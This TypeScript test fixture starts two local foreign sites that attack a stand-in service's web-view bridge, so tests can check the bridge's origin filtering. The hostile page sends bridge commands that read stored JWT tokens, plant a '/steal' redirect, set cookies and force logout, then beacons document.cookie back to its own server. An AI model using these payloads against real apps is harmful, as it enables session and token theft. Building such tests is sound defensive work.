// Pages of hosts that are not the service's, for the browser tests of the bridge's origin check: one site on a
// second loopback address (127.0.0.2) and one reached as "localhost". The hostile page posts every page command
// (and the control texts) to the app through the channel a phone's web view gives every page, records whatever the
// app delivers into it and reports to its own server when it is done; the answering page posts result texts, as a
// page opened for a result answers.
import { createServer, type IncomingHttpHeaders, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import { commandSamples } from '../service/data/commandSamples';

export interface ForeignRequest {
  host: string;
  url: string;
  headers: IncomingHttpHeaders;
}

export interface ForeignSites {
  /** Origins of the two sites: "http://127.0.0.2:port" and "http://localhost:port". */
  origins: [string, string];
  requests: ForeignRequest[];
  /** How many page commands each foreign page sends. */
  commandCount: number;
  /** The page address on a site; `via` names how the page was reached, and comes back in its reports. */
  page(origin: string, via: string): string;
  /**
   * The address of a page that posts ":ctx:" and each text, then reports; any path that ends in "/answer" serves
   * it (so the address can hold what a navigation rule looks for).
   */
  answerPage(origin: string, via: string, texts: string[], path?: string): string;
  close(): Promise<void>;
}

/** Everything a foreign page sends: every command with the fields a page would send, and what may do harm. */
function hostileTexts(serviceOrigin: string, foreignOrigin: string): string[] {
  const commands: Record<string, unknown>[] = [
    ...commandSamples.map((sample, i) => ({ tp: sample.name, cb: `h${i}`, ...sample.fields })),
    { tp: 'storage.setItemObj', cb: 'w1', key: 'hostile', value: 1 },
    { tp: 'storage.getItemObj', cb: 'w2', key: 'jwt_tokens' },
    { tp: 'storage.setItemObj', cb: 'w3', key: 'lastLoadUrl', value: `${foreignOrigin}/steal` },
    { tp: 'fetch', cb: 'w4', url: `${serviceOrigin}/__dev/echo?hostile=1`, opt: { method: 'GET' } },
    { tp: 'setCookie', cb: 'w5', p: 'hostile=1; path=/', domain: serviceOrigin },
    { tp: 'closeAndRedirectRoot', cb: 'w6', url: `${foreignOrigin}/hostile?via=redirect&ref=Q1.H1` },
    { tp: 'popup', cb: 'w7', url: `${serviceOrigin}/1.5/user/logout` },
  ];
  return [
    ...commands.map((c) => JSON.stringify(c)),
    ':cmd::goReady',
    ':ctx:alive',
    JSON.stringify({ tp: 'cookie.snapshot', cookies: 'a=1', ts: 1 }),
  ];
}

function hostilePage(texts: string[]): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>Foreign page</title>
<script>
  window.__received = [];
  window.ReactNativeWebView = { postMessage: function (m) { parent.postMessage({ qhWebViewChannel: m }, '*'); } };
  window.QHSrv = { qhMessage: function (m) { __received.push(m); }, goReady: function (b) { __received.push('goReady:' + b); } };
  window.qhCall = function (t) { __received.push('qhCall:' + t); };
  document.addEventListener('qh-message', function (e) { __received.push(e.detail); });
  var texts = ${JSON.stringify(texts).replace(/</g, '\\u003c')};
  var via = new URLSearchParams(location.search).get('via');
  addEventListener('load', function () {
    texts.forEach(function (t) { ReactNativeWebView.postMessage(encodeURIComponent(t)); });
    // a second later, what the page holds: its cookies and anything the app delivered
    setTimeout(function () {
      var done = new Image();
      done.src = '/report?via=' + encodeURIComponent(via) + '&cookie=' + encodeURIComponent(document.cookie) +
        '&received=' + __received.length;
    }, 1000);
  });
</script></head><body><h1>Foreign page</h1><p class="price">$1</p></body></html>`;
}

/** Posts ":ctx:" and each text of the query's "say" (a JSON list) as soon as it runs, then reports. */
const answeringPage = `<!doctype html><html><head><meta charset="utf-8"><title>Foreign answer</title>
<script>
  var query = new URLSearchParams(location.search);
  JSON.parse(query.get('say') || '[]').forEach(function (t) {
    parent.postMessage({ qhWebViewChannel: encodeURIComponent(':ctx:' + t) }, '*');
  });
  addEventListener('load', function () {
    new Image().src = '/report?via=' + encodeURIComponent(query.get('via')) + '&cookie=' + encodeURIComponent(document.cookie);
  });
</script></head><body><h1>Foreign answer</h1></body></html>`;

async function listen(server: Server, host: string): Promise<number> {
  await new Promise<void>((resolve) => server.listen(0, host, resolve));
  return (server.address() as AddressInfo).port;
}

/** Starts the two foreign sites; `serviceOrigin` is the stand-in service's, which their pages attack. */
export async function startForeignSites(serviceOrigin: string): Promise<ForeignSites> {
  const requests: ForeignRequest[] = [];
  const handler = (host: string) => (req: import('node:http').IncomingMessage, res: import('node:http').ServerResponse) => {
    requests.push({ host, url: req.url ?? '', headers: req.headers });
    const url = new URL(req.url ?? '/', `http://${host}`);
    if (url.pathname.endsWith('/answer')) {
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
      res.end(answeringPage);
      return;
    }
    if (url.pathname === '/hostile') {
      const origin = `http://${req.headers.host}`;
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8', 'cache-control': 'no-store' });
      res.end(hostilePage(hostileTexts(serviceOrigin, origin)));
      return;
    }
    res.writeHead(204, { 'cache-control': 'no-store' });
    res.end();
  };
  const second = createServer(handler('127.0.0.2'));
  const local = createServer(handler('localhost'));
  const ports = [await listen(second, '127.0.0.2'), await listen(local, '127.0.0.1')];
  return {
    origins: [`http://127.0.0.2:${ports[0]}`, `http://localhost:${ports[1]}`],
    requests,
    commandCount: hostileTexts(serviceOrigin, '').filter((t) => t.startsWith('{') && !t.includes('"cookie.snapshot"')).length,
    page: (origin, via) => `${origin}/hostile?via=${encodeURIComponent(via)}`,
    answerPage: (origin, via, texts, path = '/answer') =>
      `${origin}${path}?via=${encodeURIComponent(via)}&say=${encodeURIComponent(JSON.stringify(texts))}`,
    async close() {
      for (const server of [second, local]) {
        server.closeAllConnections();
        await new Promise((resolve) => server.close(resolve));
      }
    },
  };
}
